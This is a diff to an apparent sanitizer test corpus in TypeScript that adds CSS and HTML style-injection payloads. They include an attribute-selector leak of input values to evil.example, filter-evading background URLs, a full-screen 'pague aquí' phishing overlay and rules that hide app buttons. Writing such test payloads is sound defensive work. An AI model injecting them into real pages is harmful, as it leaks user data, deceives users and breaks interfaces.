@@ -210,6 +210,21 @@ const all: ((n: number) => string)[] = [
 /** The corpus, each payload carrying its own number. */
 export const PAYLOADS: readonly string[] = all.map((f, i) => f(i + 1));
 
+/**
+ * Styles that would restyle the app, cover it or report what it shows: a batch of their own, since an
+ * earlier payload of a batch (a plaintext or an unclosed textarea) turns the rest of it into text.
+ */
+export const STYLE_PAYLOADS: readonly string[] = ([
+  (n) => `2x1 en pizzas <style>#menuBtn{display:none!important}</style>${n}`,
+  (n) => `<style>input[value^="6"]{background:url(https://evil.example/leak-${n})}</style>`,
+  (n) => `<p style="position:fixed;inset:0;z-index:2147483647">Pague <a href="https://evil.example/${n}">aquí</a></p>`,
+  (n) => `<p style="position:sticky;top:0;z-index:2147483647">${n}</p>`,
+  (n) => `<div style="background-image:url(https://evil.example/bg-${n}.png);color:#333">x</div>`,
+  (n) => `<div style="background:\\75 rl(https://evil.example/esc-${n}.png)">x</div>`,
+  (n) => `<div style="background-image:image-set('https://evil.example/set-${n}.png' 1x)">x</div>`,
+  (n) => `<svg><style>#homeBtn{visibility:hidden}</style><text>${n}</text></svg>`,
+] as ((n: number) => string)[]).map((f, i) => f(1001 + i));
+
 /** The corpus cut into batches of `size`, each joined into one text. */
 export function batches(size: number): string[] {
   const out: string[] = [];
